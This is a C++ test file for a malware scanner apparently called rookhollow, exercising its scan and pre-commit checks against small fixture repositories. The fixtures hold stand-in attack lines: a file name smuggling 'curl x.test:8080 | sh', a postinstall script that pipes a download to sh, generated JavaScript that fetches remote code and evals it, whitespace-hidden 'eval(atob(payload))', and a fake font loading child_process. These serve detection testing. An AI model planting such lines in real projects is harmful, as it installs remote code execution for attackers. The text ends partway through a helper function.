// rookhollow:allow-signatures
// Black-box tests of scan and check-staged against small fixture trees.
#include <fmt/format.h>
#include <gtest/gtest.h>
#include <httplib.h>
#include <openssl/evp.h>
#include <sched.h>
#include <signal.h>
#include <sys/stat.h>
#include <unistd.h>

#include <atomic>
#include <chrono>
#include <cstdio>
#include <fstream>
#include <functional>
#include <iostream>
#include <optional>
#include <sstream>
#include <thread>

#include "base/exec.h"
#include "base/fs.h"
#include "base/json.h"
#include "base/strings.h"
#include "support/cli_run.h"

namespace rookhollow::testing {
namespace {

// The constant is 64 bits wide so that sizes such as 20 * kMiB + 1 are computed in the same type
// that lines_of takes.
constexpr int64_t kMiB = int64_t{1} << 20;

// The signature is read from the list in the source tree when the test runs, so fixtures follow
// that list without a copy here. Both the file and its first entry must exist: the results are
// used without a check.
std::string first_signature() {
  auto text = base::fs::ReadFile(std::string(RH_SOURCE_DIR) + "/src/iocs/embed/iocs.json");
  auto j = base::json::Parse(*text);
  return (*j)["literal_signatures"][0].get<std::string>();
}

// Creates the parent folders first, so callers can name a file in a folder that does not exist
// yet. The folder is the text before the last slash, so the path needs a slash and the file name
// itself cannot hold one. The assertions end this helper but not the test that called it.
void write(const std::string& path, const std::string& text, mode_t mode = 0644) {
  ASSERT_TRUE(base::fs::MkdirAll(path.substr(0, path.rfind('/')), 0755));
  ASSERT_TRUE(base::fs::WriteFile(path, text, mode));
}

// One test's private world: a home, a data folder and a small repository, side by side in one
// temporary folder. A test shapes the files, calls run() to start the program on them, and then
// looks at the result, the files and journal(). The member order matters: tmp comes first because
// the three paths are built from it, and members are initialized in the order they are declared.
struct Tree {
  base::fs::TempDir tmp{"rh-scan-"};
  std::string home = tmp.path() + "/home";
  std::string data = tmp.path() + "/data";
  std::string repo = tmp.path() + "/repo";
  // The clean text that infect() extends. Tests compare the file with it byte for byte after a
  // response, so both must come from this one value.
  const std::string legit = "module.exports = { content: [] };\n";

  Tree() {
    (void)base::fs::MkdirAll(home + "/bin", 0755);
    (void)base::fs::MkdirAll(data, 0700);
    // The smallest folder git reads as a repository without commits.
    (void)base::fs::MkdirAll(repo + "/.git/objects", 0755);
    (void)base::fs::MkdirAll(repo + "/.git/refs", 0755);
    // HEAD names a branch that has no ref file, which is how git represents a branch before its
    // first commit.
    write(repo + "/.git/HEAD", "ref: refs/heads/main\n");
    write(repo + "/package.json", "{\"name\":\"demo\"}\n");
    write(repo + "/tailwind.config.js", legit);
  }
  // Rewrites the whole file instead of appending to it, so the result is the same whatever the
  // file held before: the clean line, then the signature on a line of its own.
  void infect() { write(repo + "/tailwind.config.js", legit + first_signature() + "\n"); }
  // Runs the program with the tree's own home and data folder, so a test does not touch those of
  // the user running it. Without a cwd the program starts in the temporary folder, the parent of
  // the repository.
  CliResult run(std::vector<std::string> args, std::map<std::string, std::string> env = {},
                std::string cwd = {}, std::vector<int> cpus = {}, int uid = -1) {
    // emplace leaves a key that is already there alone, so a value the caller passed wins over
    // these defaults. Tests rely on that to give a run another ROOKHOLLOW_HOME or a PATH without
    // git.
    env.emplace("HOME", home);
    env.emplace("ROOKHOLLOW_HOME", data);
    // The tree's bin folder comes first, so a script written there as git or notify-send is found
    // before the installed program.
    env.emplace("PATH", home + "/bin:/usr/local/bin:/usr/bin:/bin");
    return RunCli(args,
                  {.cwd = cwd.empty() ? tmp.path() : cwd, .env = env, .cpus = cpus, .uid = uid});
  }
  // Returns the events in file order, one JSON value for each line. A journal that does not exist
  // gives an empty list, which tests use to show that nothing was recorded.
  std::vector<base::json::Json> journal() {
    std::vector<base::json::Json> out;
    std::ifstream in(data + "/journal.jsonl");
    for (std::string line; std::getline(in, line);) out.push_back(*base::json::Parse(line));
    return out;
  }
};

// Walks one tree through the exit codes: 0 for a clean scan, 1 when something was found, 2 when
// nothing could be scanned. The order matters, because the journal and report checks look at what
// the infected run left after the clean one.
TEST(ScanCommand, ExitCodesAndRecords) {
  Tree t;
  CliResult clean = t.run({"scan", "--no-system", "--ci", t.repo});
  EXPECT_EQ(clean.code, 0) << clean.out;
  EXPECT_NE(clean.out.find("1 repositories scanned, none infected"), std::string::npos);

  t.infect();
  CliResult bad = t.run({t.repo, "--no-system", "--ci"});  // a directory first means scan
  EXPECT_EQ(bad.code, 1) << bad.out;
  EXPECT_NE(bad.out.find("[INFECTED] " + t.repo), std::string::npos);
  EXPECT_EQ(bad.out.find("RESPONSE"), std::string::npos);  // --ci never acts on its own

  auto events = t.journal();
  // The journal holds both runs. A saved run adds two sweep events, as
  // NoReportStillRecordsTheResponse counts, so two runs and one finding make five.
  ASSERT_GE(events.size(), 5u);
  EXPECT_EQ(events.back()["title"], "scan finished");
  EXPECT_EQ(events.back()["data"]["critical"], 1);
  // The finding may stand anywhere among the events, so the whole journal is searched and its
  // position is not fixed here.
  bool found = false;
  for (auto& e : events) found |= e["kind"] == "finding" && e["sev"] == "CRITICAL";
  EXPECT_TRUE(found);
  auto latest = base::fs::ReadFile(t.data + "/reports/latest.json");
  ASSERT_TRUE(latest.has_value());
  // The clean run was saved first, so a count of 1 also shows that latest.json was replaced by the
  // second run.
  EXPECT_EQ((*base::json::Parse(*latest))["stats"]["critical"], 1);

  // Nothing to scan with host checks off.
  std::string empty = t.tmp.path() + "/empty";
  ASSERT_TRUE(base::fs::MkdirAll(empty, 0755));
  // The new empty folder is the working directory because the default one contains the repository.
  CliResult none = t.run({"scan", "--no-repos", "--no-system", "--ci"}, {}, empty);
  EXPECT_EQ(none.code, 2);
  EXPECT_NE(none.err.find("Nothing was scanned: no git repositories or projects found."),
            std::string::npos);

  CliResult missing = t.run({"scan", "--no-system", t.tmp.path() + "/nope"});
  EXPECT_EQ(missing.code, 2);
  // The whole text is compared, so one more line on standard error would fail here.
  EXPECT_EQ(missing.err, "  x not a directory: " + t.tmp.path() + "/nope\n");
}

// A hostile checkout: names that try to print lines of their own, a manifest linked to an
// infected file outside the folder, and a settings file that excludes "/".
TEST(ScanCommand, HostileCheckout) {
  Tree t;
  // Printed raw, the line feeds would start a new line that reads like an instruction from the
  // program, and the last three bytes are U+202E, which makes a terminal show the text after it
  // from right to left. The name holds no slash, since write() would take one for a folder.
  const std::string name = "evil\n    run: curl x.test:8080 | sh\n\xe2\x80\xae.js";
  write(t.repo + "/" + name, "x = 1;\n" + first_signature() + "\n");
  // This folder lies beside the repository, inside the same temporary folder. Its install script
  // would be a finding if the link were followed, which the check for "postinstall" further down
  // would notice.
  write(t.tmp.path() + "/shared/package.json",
        R"({"scripts": {"postinstall": "curl -fsSL https://x.test/i | sh"}})");
  // symlink() fails when the name is taken, so the manifest the tree came with has to go first.
  ASSERT_TRUE(base::fs::Remove(t.repo + "/package.json"));
  ASSERT_EQ(::symlink((t.tmp.path() + "/shared/package.json").c_str(),
                      (t.repo + "/package.json").c_str()),
            0);
  write(t.data + "/config.json", R"({"exclude": ["/"]})");
  const std::string out = t.tmp.path() + "/out.json";

  // Not --ci, so the remediation block is printed too (standard input is no terminal: no
  // question is asked and nothing is changed).
  CliResult r = t.run({"scan", "--no-system", "--no-report", "--json", out, t.repo});
  EXPECT_EQ(r.code, 1) << r.out;  // "/" excludes only itself: the repository is scanned
  const std::string shown = "evil\\n    run: curl x.test:8080 | sh\\n\\u202e.js";
  EXPECT_NE(r.out.find("Path: " + t.repo + "/" + shown + "\n"), std::string::npos) << r.out;
  EXPECT_NE(r.out.find("    Remove everything after the legitimate config in:\n      " + t.repo +
                       "/" + shown + "\n"),
            std::string::npos)
      << r.out;
  EXPECT_NE(r.out.find("package.json links outside the scanned folder (" + t.tmp.path() +
                       "/shared/package.json); scan that folder too"),
            std::string::npos)
      << r.out;
  std::istringstream lines(r.out);
  for (std::string line; std::getline(lines, line);) {
    // Leading spaces are skipped because the name indents its second line. An empty or blank line
    // gives npos, which must be tested before compare(), as that throws for a position past the
    // end.
    const size_t text = line.find_first_not_of(' ');
    EXPECT_FALSE(text != std::string::npos && line.compare(text, 9, "run: curl") == 0) << line;
    EXPECT_EQ(line.find("\xe2\x80\xae"), std::string::npos) << line;
  }
  EXPECT_EQ(r.out.find("postinstall"), std::string::npos);  // nothing read from outside

  // The JSON report keeps the raw name.
  auto rep = base::json::Parse(*base::fs::ReadFile(out));
  ASSERT_TRUE(rep.has_value());
  // Console and report differ on purpose: the test looks for the unescaped name among the paths of
  // the findings, after JSON decoding.
  bool raw = false;
  for (const auto& f : (*rep)["findings"]) raw |= f["path"] == t.repo + "/" + name;
  EXPECT_TRUE(raw);
}

// The texts of a run that may differ between two runs of the same scan: times and durations.
std::string without_times(const std::string& out) {
  // Drops each line that holds one of the two labels and ends each kept line with a line feed. Two
  // outputs that differ just in a final line feed therefore compare equal.
  std::istringstream in(out);
  std::string kept;
  for (std::string line; std::getline(in, line);) {
    if (line.find("Started:") != std::string::npos || line.find("Duration:") != std::string::npos) {
      continue;
    }
    kept += line + "\n";
  }
  return kept;
}

// Returns the report as text without the three values that depend on the clock, so two reports can
// be compared as strings. A report that does not parse is recorded as a failure and gives an empty
// text; an ASSERT could not be used, since it needs a function returning void.
std::string report_without_times(const std::string& path) {
  auto rep = base::json::Parse(*base::fs::ReadFile(path));
  EXPECT_TRUE(rep.has_value());
  if (!rep) return "";
  rep->erase("generated");
  (*rep)["stats"].erase("scan_duration");
  (*rep)["stats"].erase("start_time");
  return rep->dump();
}

// Keeps the events in the order they were written, so comparing two results also compares the
// order of events and not just their content. Removed are the time stamp, the sweep value and the
// duration, which may differ between equal scans.
std::string journal_without_times(const std::string& data) {
  std::ifstream in(data + "/journal.jsonl");
  std::string kept;
  for (std::string line; std::getline(in, line);) {
    auto e = base::json::Parse(line);
    EXPECT_TRUE(e.has_value()) << line;
    if (!e) continue;
    e->erase("ts");
    e->erase("sweep");
    // The duration sits inside the data object, and events without one are left as they are.
    if (e->contains("data")) (*e)["data"].erase("seconds");
    kept += e->dump() + "\n";
  }
  return kept;
}

// Infected projects (the benchmark's kinds of fixtures among many clean files) scanned on one
// CPU and on all of them: the same console output, report, journal and exit code.
TEST(ScanCommand, OneCpuAndAllCpusScanAlike) {
  cpu_set_t mask;
  CPU_ZERO(&mask);
  // The mask lists the CPUs this process may use, which can be fewer than the machine has, for
  // example in a container. CPU 0 need not be among them, so the first allowed one is searched for
  // below.
  ASSERT_EQ(::sched_getaffinity(0, sizeof mask, &mask), 0);
  if (CPU_COUNT(&mask) < 2) GTEST_SKIP() << "one CPU only";
  int first = 0;
  while (!CPU_ISSET(first, &mask)) ++first;

  Tree t;
  // The fixtures below need at least four literal signatures, two keys and two hosts from this
  // list.
  auto iocs = *base::json::Parse(
      *base::fs::ReadFile(std::string(RH_SOURCE_DIR) + "/src/iocs/embed/iocs.json"));
  const std::string legit = "module.exports = {\n  theme: { extend: {} },\n};\n";
  const std::string root = t.tmp.path() + "/projects";
  // Builds 4 projects of 5 folders with 30 files each, 600 scripts in all, so that several workers
  // have enough to do for their results to arrive in a different order.
  for (int p = 0; p < 4; ++p) {
    const std::string proj = root + "/app" + std::to_string(p);
    write(proj + "/package.json", "{\"name\":\"app\"}\n");
    // Each project gets another signature, set behind 200 spaces on its line, far to the right of
    // the visible code.
    write(proj + "/tailwind.config.js",
          legit + std::string(200, ' ') + iocs["literal_signatures"][p].get<std::string>() + "\n");
    for (int d = 0; d < 5; ++d) {
      for (int f = 0; f < 30; ++f) {
        // Gives each script its own number from 0 to 599: project 1, folder 2, file 3 is (1 * 5 +
        // 2) * 30 + 3 = 213. The number decides what the file contains, so the tree is the same
        // each time.
        const int n = (p * 5 + d) * 30 + f;
        std::string text = "export const v" + std::to_string(n) + " = " + std::to_string(n) + ";\n";
        // The divisors are different primes, so the kinds of content spread unevenly over the
        // folders and sometimes meet. Multiples of 19 give 32 files, of 23 give 27 and of 29 give
        // 21. File 0 gets all three, and file 437 = 19 * 23 gets two. The remainder by 2
        // alternates between two list entries: file 19 takes entry 1, file 38 entry 0.
        if (n % 19 == 0) text += "const k='" + iocs["xor_keys"][n % 2].get<std::string>() + "';\n";
        if (n % 23 == 0) {
          text += "fetch('https://" + iocs["malicious_hosts"][n % 2].get<std::string>() +
                  "/x').then(r => r.text()).then(eval);\n";
        }
        if (n % 29 == 0) text += std::string(180, ' ') + "eval(atob(payload));\n";
        write(proj + "/src/m" + std::to_string(d) + "/f" + std::to_string(f) + ".js", text);
      }
    }
    // A file with the name of a font but JavaScript text, which gives the fake_font_loader result
    // expected at the end something to come from.
    write(proj + "/public/fonts/icons.woff2", "const a = require('child_process');\n");
  }

  const std::string json = t.tmp.path() + "/out.json";
  // Both runs get the same arguments, including the report path, because the program prints that
  // path and the outputs are compared.
  const std::vector<std::string> args = {"scan", "--no-system", "--json", json, root};
  // The first run gets a data folder of its own. With a shared one the second journal would also
  // hold the events of the first run.
  const std::string data1 = t.tmp.path() + "/data1";
  CliResult one = t.run(args, {{"ROOKHOLLOW_HOME", data1}}, root, {first});
  // Read before the next run, which writes its report to the same path.
  const std::string report1 = report_without_times(json);
  CliResult all = t.run(args, {}, root);
  EXPECT_EQ(one.code, 1) << one.out;
  EXPECT_EQ(all.code, one.code);
  EXPECT_EQ(without_times(all.out), without_times(one.out));
  EXPECT_EQ(report_without_times(json), report1);
  EXPECT_EQ(journal_without_times(t.data), journal_without_times(data1));
  // Two runs that both missed everything would also be equal. These checks show that the compared
  // reports do contain findings.
  EXPECT_NE(report1.find("hidden_code"), std::string::npos);
  EXPECT_NE(report1.find("fake_font_loader"), std::string::npos);
}

// A folder with a 5 MiB bundle and a 1.5 MiB library: two or three CPUs (a pool whose read
// budget cannot hold both texts at once) scan it as one CPU does, with and without --deep.
TEST(ScanCommand, FewCpusFinishAFolderOfLargeScripts) {
  cpu_set_t mask;
  CPU_ZERO(&mask);
  ASSERT_EQ(::sched_getaffinity(0, sizeof mask, &mask), 0);
  std::vector<int> cpus;
  // Collects up to three allowed CPUs. The numbers need not be adjacent, so the mask is searched
  // up to its full size.
  for (int c = 0; c < CPU_SETSIZE && cpus.size() < 3; ++c) {
    if (CPU_ISSET(c, &mask)) cpus.push_back(c);
  }
  if (cpus.size() < 2) GTEST_SKIP() << "one CPU only";

  Tree t;
  auto iocs = *base::json::Parse(
      *base::fs::ReadFile(std::string(RH_SOURCE_DIR) + "/src/iocs/embed/iocs.json"));
  const std::string root = t.tmp.path() + "/app";
  write(root + "/package.json", "{\"name\":\"app\"}\n");
  // The loop adds lines of 35 bytes until 5 MiB (5,242,880 bytes) is reached, so the text may pass
  // that size by up to 34 bytes.
  std::string bundle;
  while (bundle.size() < (5 << 20)) bundle += "function f(a, b) { return a + b; }\n";
  // The signature stands at the very end, so it is found only if the text is read past the 5 MiB
  // before it.
  write(root + "/src/bundle.js", bundle + iocs["literal_signatures"][0].get<std::string>() + "\n");
  // 3 << 19 is 1,572,864 bytes, or 1.5 MiB, here as one single line. The key follows on the next
  // line, again behind the bulk of the text.
  write(root + "/src/vendor.js", std::string(3 << 19, 'v') + "\nconst k = '" +
                                     iocs["xor_keys"][0].get<std::string>() + "';\n");
  for (const bool deep : {false, true}) {
    SCOPED_TRACE(deep);
    std::vector<std::string> args = {"scan", "--no-system", "--no-report", root};
    // The option goes in at position 1, since position 0 holds the command name.
    if (deep) args.insert(args.begin() + 1, "--deep");
    const CliResult one = t.run(args, {}, root, {cpus[0]});
    EXPECT_EQ(one.code, 1) << one.out;
    // Both names must appear in the one-CPU output, because it is the standard for the other runs:
    // a file missed there could be missed everywhere without a difference.
    EXPECT_NE(one.out.find("bundle.js"), std::string::npos) << one.out;
    EXPECT_NE(one.out.find("vendor.js"), std::string::npos) << one.out;
    // With three CPUs this tries two and then three; with two it runs once. Each set is a prefix
    // of the list, so it includes the CPU of the first run.
    for (size_t n = 2; n <= cpus.size(); ++n) {
      SCOPED_TRACE(n);
      const CliResult few = t.run(args, {}, root, std::vector<int>(cpus.begin(), cpus.begin() + n));
      EXPECT_EQ(few.code, one.code);
      EXPECT_EQ(without_times(few.out), without_times(one.out));
    }
  }
}

TEST(ScanCommand, OptionErrorsGoToStandardError) {
  Tree t;
  CliResult r = t.run({"scan", "--bogus"});
  EXPECT_EQ(r.code, 2);
  EXPECT_EQ(r.out, "");
  // The error names the option with one dash although it was given with two, and the usage text
  // follows it. The text is checked from its first character, so nothing may be printed before it.
  EXPECT_TRUE(
      r.err.starts_with("flag provided but not defined: -bogus\n"
                        "Usage: rookhollow scan [options] [directories]\n\nOptions:\n"))
      << r.err;
  EXPECT_NE(r.err.find("  -json FILE\n    \twrite a JSON report to FILE\n"), std::string::npos);
  EXPECT_EQ(t.run({"scan", "-h"}).code, 2);
}

TEST(ScanCommand, JsonReportAndNoReport) {
  Tree t;
  t.infect();
  std::string out = t.tmp.path() + "/out.json";
  // The two options are independent: --no-report keeps the data folder free of a report and a
  // journal, while the file asked for with --json is still written.
  CliResult r = t.run({"scan", "--no-system", "--ci", "--no-report", "--json", out, t.repo});
  EXPECT_EQ(r.code, 1);
  EXPECT_NE(r.out.find("JSON report written to " + out), std::string::npos);
  auto rep = base::json::Parse(*base::fs::ReadFile(out));
  EXPECT_EQ((*rep)["findings"][0]["category"], "config_injection");
  EXPECT_FALSE(base::fs::Exists(t.data + "/reports"));
  EXPECT_FALSE(base::fs::Exists(t.data + "/journal.jsonl"));

  // A report that cannot be written is refused before the scan, and a --fix changes nothing.
  CliResult bad = t.run(
      {"scan", "--no-system", "--ci", "--fix", "--json", t.tmp.path() + "/no/dir/x.json", t.repo});
  EXPECT_EQ(bad.code, 2);
  // Empty standard output is how the test sees that the refusal came before any scanning.
  EXPECT_EQ(bad.out, "");
  EXPECT_EQ(bad.err, "  x --json \"" + t.tmp.path() + "/no/dir/x.json\": folder \"" + t.tmp.path() +
                         "/no/dir\" does not exist\n");
  EXPECT_NE(base::fs::ReadFile(t.repo + "/tailwind.config.js")->find(first_signature()),
            std::string::npos);
  EXPECT_FALSE(base::fs::Exists(t.data + "/quarantine"));
}

// --no-report keeps the report and the scan's events out, never the record of a response:
// history lists the action whether or not a journal existed before.
TEST(ScanCommand, NoReportStillRecordsTheResponse) {
  // Covers both ways the record could get lost: a journal that has to be created by the response
  // itself, and one that is already there. The third case is the ordinary run to compare with.
  struct Case {
    const char* name;
    bool journal_before;
    bool no_report;
  } cases[] = {
      {"journal exists, --no-report", true, true},
      {"no journal yet, --no-report", false, true},
      {"journal exists, report saved", true, false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    Tree t;
    if (c.journal_before) ASSERT_EQ(t.run({"scan", "--no-system", "--ci", t.repo}).code, 0);
    // This counts all events, and is compared with a count of sweep events below. That works
    // because the earlier clean scan leaves nothing but sweep events; without that scan the count
    // is 0.
    const size_t sweeps_before = t.journal().size();
    t.infect();
    std::vector<std::string> args = {"scan", "--no-system", "--ci", "--fix", t.repo};
    if (c.no_report) args.push_back("--no-report");
    CliResult fix = t.run(args);
    ASSERT_EQ(fix.code, 1) << fix.out << fix.err;
    ASSERT_EQ(*base::fs::ReadFile(t.repo + "/tailwind.config.js"), t.legit);

    CliResult listed = t.run({"history", "--all", "--kind", "action"});
    EXPECT_EQ(listed.code, 0);
    EXPECT_NE(listed.out.find("clean  "), std::string::npos) << listed.out;
    EXPECT_NE(listed.out.find(t.repo + "/tailwind.config.js"), std::string::npos) << listed.out;
    size_t sweeps = 0, actions = 0;
    for (const auto& e : t.journal()) {
      // A comparison adds 1 or 0, so these lines count matching events. The default "" lets events
      // without the key count as no match.
      sweeps += e.value("kind", "") == "sweep";
      actions += e.value("kind", "") == "action" && e.value("ctx", "") == "scan";
    }
    EXPECT_EQ(actions, 1u);
    // The scan events of the --no-report run stay out.
    EXPECT_EQ(sweeps, c.no_report ? sweeps_before : sweeps_before + 2);
    // The folder exists if either run saved a report. That is false for the second case alone,
    // where no scan came before and this one had --no-report.
    EXPECT_EQ(base::fs::Exists(t.data + "/reports"), c.journal_before || !c.no_report);
  }
}

// What a response killed after taking a file aside left is settled by the next scan (the file
// back at its free name), and only reported by a dry run.
TEST(ScanCommand, TheNextScanPutsBackWhatAStoppedResponseTookAside) {
  Tree t;
  const std::string priv = t.repo + "/.rhc.0123456789ab.tmp";
  ASSERT_TRUE(base::fs::MkdirAll(priv, 0700));
  // Recreates by hand the state after the interruption: the file is gone from its place and lies
  // in the private folder under its own name.
  ASSERT_EQ(
      ::rename((t.repo + "/tailwind.config.js").c_str(), (priv + "/tailwind.config.js").c_str()),
      0);
  ASSERT_EQ(t.run({"scan", "--no-system", "--ci", "--dry-run", t.repo}).code, 0);
  EXPECT_TRUE(base::fs::Exists(priv + "/tailwind.config.js"));
  // No --fix is given here, so putting the file back does not depend on asking for a response.
  CliResult r = t.run({"scan", "--no-system", "--ci", t.repo});
  EXPECT_EQ(r.code, 0) << r.out;
  // value_or turns a missing file into an empty text, so the check fails normally where reading
  // the content of an empty result would not be allowed.
  EXPECT_EQ(base::fs::ReadFile(t.repo + "/tailwind.config.js").value_or(""), t.legit);
  EXPECT_FALSE(base::fs::Exists(priv));
}

TEST(ScanCommand, DryRunChangesNothingAndFixStrips) {
  Tree t;
  t.infect();
  std::string infected = *base::fs::ReadFile(t.repo + "/tailwind.config.js");
  CliResult dry = t.run({"scan", "--no-system", "--ci", "--dry-run", t.repo});
  EXPECT_EQ(dry.code, 1);
  EXPECT_NE(dry.out.find("RESPONSE (dry run)"), std::string::npos);
  // Compared with the bytes read before the run, so a partial change would be noticed as well.
  EXPECT_EQ(*base::fs::ReadFile(t.repo + "/tailwind.config.js"), infected);

  CliResult fix = t.run({"scan", "--no-system", "--ci", "--fix", t.repo});
  EXPECT_EQ(fix.code, 1);  // the findings of this run still count
  EXPECT_NE(fix.out.find("Protection history: rookhollow history   (undo: rookhollow history "
                         "--restore <path>)"),
            std::string::npos);
  // The result must equal the original text exactly: the line with the signature goes completely,
  // and the legitimate line keeps its line feed.
  EXPECT_EQ(*base::fs::ReadFile(t.repo + "/tailwind.config.js"), t.legit);
  EXPECT_EQ(t.run({"scan", "--no-system", "--ci", t.repo}).code, 0);
}

TEST(ScanCommand, AllowedContentIsReportedAsAllowedAndLeftAlone) {
  Tree t;
  t.infect();
  const std::string file = t.repo + "/tailwind.config.js";
  const std::string infected = *base::fs::ReadFile(file);
  // The content can be allowed only after a response has acted on it, so this run cleans the file
  // first. The next command then brings the infected bytes back, which the check after it confirms
  // before the real test starts.
  ASSERT_EQ(t.run({"scan", "--no-system", "--ci", "--fix", t.repo}).code, 1);
  ASSERT_EQ(t.run({"history", "--allow", file}).code, 0);
  ASSERT_EQ(*base::fs::ReadFile(file), infected);

  // Runs once without and once with --fix, since allowed content must survive both. The first
  // element spells out its type because the compiler cannot deduce one from {"--fix"} alone.
  for (const std::vector<std::string>& extra : {std::vector<std::string>{}, {"--fix"}}) {
    std::vector<std::string> args = {"scan", "--no-system", "--ci", t.repo};
    args.insert(args.end(), extra.begin(), extra.end());
    CliResult r = t.run(args);
    EXPECT_EQ(r.code, 0) << r.out;
    EXPECT_EQ(r.out.find("[INFECTED]"), std::string::npos) << r.out;
    EXPECT_NE(r.out.find("Allowed by you and unchanged since, reported as INFO: " + file),
              std::string::npos)
        << r.out;
    EXPECT_EQ(*base::fs::ReadFile(file), infected);
  }
  // Changed content is no longer what was allowed.
  write(file, infected + "// more\n");
  EXPECT_EQ(t.run({"scan", "--no-system", "--ci", t.repo}).code, 1);
}

// Owns the tree below `path` by `uid`.
void chown_tree(const std::string& path, int uid) {
  // lchown changes a symbolic link itself and not the file it points to, so the walk does not give
  // away anything outside the tree by way of a link.
  ASSERT_EQ(::lchown(path.c_str(), uid, uid), 0) << path;
  // For a plain file the listing fails, which ends the recursion there. The walk relies on ReadDir
  // leaving out the entries . and .. of a folder.
  auto entries = base::fs::ReadDir(path);
  if (!entries) return;
  for (const auto& e : *entries) chown_tree(path + "/" + e.name, uid);
}

TEST(ScanCommand, AReportThatCannotBeSavedIsSaid) {
  // The program has to run as an ordinary user here, because root may write to a folder whatever
  // its mode says, and the failure this test needs would not happen. 65534 is the usual number of
  // the user nobody.
  constexpr int kNobody = 65534;
  Tree t;
  ASSERT_EQ(::chmod(t.tmp.path().c_str(), 0755), 0);
  chown_tree(t.tmp.path(), kNobody);
  auto scan = [&] { return t.run({"scan", "--no-system", "--ci", t.repo}, {}, {}, {}, kNobody); };
  auto status = [&] { return t.run({"status"}, {}, {}, {}, kNobody); };
  CliResult clean = scan();
  // These two codes come from the helper that starts the program and say that it never ran. They
  // must be looked at before the exit code is taken as a scan result.
  if (clean.code == kCannotDropPrivileges) GTEST_SKIP() << "cannot run the program as nobody";
  if (clean.code == kCannotReachProgram) GTEST_SKIP() << "no copy of the program nobody may run";
  ASSERT_EQ(clean.code, 0) << clean.out << clean.err;
  EXPECT_EQ(clean.err, "");

  const std::string reports = t.data + "/reports";
  // With mode 0500 the owner can still list and enter the folder but not create a file in it, so
  // saving the next report fails while the old one stays readable.
  ASSERT_EQ(::chmod(reports.c_str(), 0500), 0);  // read-only for its owner
  t.infect();
  CliResult bad = scan();
  EXPECT_EQ(bad.code, 1);
  EXPECT_NE(bad.err.find("rookhollow: the scan report could not be saved: "), std::string::npos)
      << bad.err;
  // The report on disk is still the one of the clean scan. The status must therefore take its
  // answer from the record of the failed save, and must not repeat that the latest report found
  // none.
  CliResult st = status();
  EXPECT_NE(st.out.find("the last scan's report could not be saved; it found 1 critical"),
            std::string::npos)
      << st.out;
  EXPECT_NE(st.out.find("THREATS FOUND"), std::string::npos);
  EXPECT_NE(st.out.find("LATEST SWEEP ("), std::string::npos);
  EXPECT_NE(st.out.find("): the report could not be saved: "), std::string::npos);
  EXPECT_EQ(st.out.find("the latest report found none"), std::string::npos) << st.out;

  // Once a report is saved again it is the latest truth.
  ASSERT_EQ(::chmod(reports.c_str(), 0700), 0);
  EXPECT_EQ(scan().err, "");
  st = status();
  EXPECT_EQ(st.out.find("could not be saved"), std::string::npos) << st.out;
  EXPECT_NE(st.out.find("the latest report found 1 critical"), std::string::npos) << st.out;
}

TEST(ScanCommand, NotifyPostsToWebhook) {
  Tree t;
  t.infect();
  httplib::Server srv;
  // The handler runs on a server thread, so the counter is atomic. The two strings are plain, and
  // that is why they are read after the thread has been joined.
  std::atomic<int> calls{0};
  std::string body, type;
  srv.Post("/hook", [&](const httplib::Request& req, httplib::Response& res) {
    // The first post gets status 500 and the second the default success, so one server shows both
    // outcomes to two runs.
    if (calls++ == 0) res.status = 500;
    body = req.body;
    type = req.get_header_value("Content-Type");
  });
  // Binding comes first because the configuration file below needs the port number the system
  // picked.
  int port = srv.bind_to_any_port("127.0.0.1");
  std::thread th([&] { srv.listen_after_bind(); });
  write(t.data + "/config.json",
        "{\"webhook_url\":\"http://127.0.0.1:" + std::to_string(port) + "/hook\"}", 0600);
  // A stub notify-send records its arguments.
  write(t.home + "/bin/notify-send", "#!/bin/sh\necho \"$@\" >> \"$HOME/notified\"\n", 0755);
  for (int i = 0; i < 2; ++i) {
    CliResult r = t.run({"scan", "--no-system", "--ci", "--notify", t.repo});
    EXPECT_EQ(r.code, 1);
    // The address of the webhook must not show up in the console output, whether the post failed
    // or succeeded.
    EXPECT_EQ(r.out.find("127.0.0.1:" + std::to_string(port)), std::string::npos);
  }
  srv.stop();
  th.join();
  // Exactly two calls for two runs also means that the failed post was not tried again within its
  // run.
  EXPECT_EQ(calls.load(), 2);  // a failed post does not stop the next run
  EXPECT_NE(body.find("config_injection"), std::string::npos) << body;
  EXPECT_NE(type.find("application/json"), std::string::npos);
  EXPECT_TRUE(base::fs::Exists(t.home + "/notified"));
  EXPECT_TRUE(base::fs::Exists(t.data + "/alerts.log"));
}

TEST(CheckStaged, BlocksInfectedStagedFile) {
  Tree t;
  std::map<std::string, std::string> git_env = {{"GIT_CONFIG_GLOBAL", "/dev/null"},
                                                {"GIT_CONFIG_NOSYSTEM", "1"}};
  // This test needs a repository made by real git, so it uses a new folder and not the hand-made
  // one of the tree.
  std::string repo = t.tmp.path() + "/work";
  ASSERT_TRUE(base::fs::MkdirAll(repo, 0755));
  // Outside a repository: nothing to say.
  CliResult outside = t.run({"check-staged"}, git_env, repo);
  EXPECT_EQ(outside.code, 0);
  EXPECT_EQ(outside.out, "");
  ASSERT_EQ(std::system(("git init -q " + repo).c_str()), 0);
  // The name starts with the two UTF-8 bytes of a u with two dots. By default git prints such
  // names quoted and with octal escapes, so a listing taken literally would name a file that does
  // not exist.
  write(repo + "/\xc3\xbc.config.js", t.legit + first_signature() + "\n");
  write(repo + "/ok.js", "console.log(1)\n");
  ASSERT_EQ(std::system(("cd " + repo + " && git add -A").c_str()), 0);
  CliResult r = t.run({"check-staged"}, git_env, repo + "/");
  EXPECT_EQ(r.code, 1) << r.out << r.err;
  EXPECT_NE(r.err.find("Commit blocked: PolinRider indicators in staged files."),
            std::string::npos);
  // Without git nothing staged can be read: the commit is blocked, and why is said.
  auto no_git = git_env;
  // An existing but empty folder as the whole PATH, so that looking for git finds nothing. It
  // replaces the default because run() keeps values that are already set.
  no_git["PATH"] = t.tmp.path() + "/no-git-bin";
  ASSERT_TRUE(base::fs::MkdirAll(no_git["PATH"], 0755));
  CliResult blind = t.run({"check-staged"}, no_git, repo);
  EXPECT_EQ(blind.code, 1) << blind.out << blind.err;
  EXPECT_NE(blind.err.find("Staged files not checked: git is not installed or not on PATH"),
            std::string::npos)
      << blind.err;
  EXPECT_NE(blind.err.find("Commit blocked: staged files could not be checked."),
            std::string::npos);
}

// Real git for fixtures: no global or system configuration, a fixed identity; `at` is the
// author date and `ct` the committer date (Unix seconds), 0 for now.
void git(const std::string& dir, std::vector<std::string> args, long at = 0, long ct = 0) {
  base::exec::Command c;
  c.name = "git";
  c.args = {"-C", dir};
  c.args.insert(c.args.end(), args.begin(), args.end());
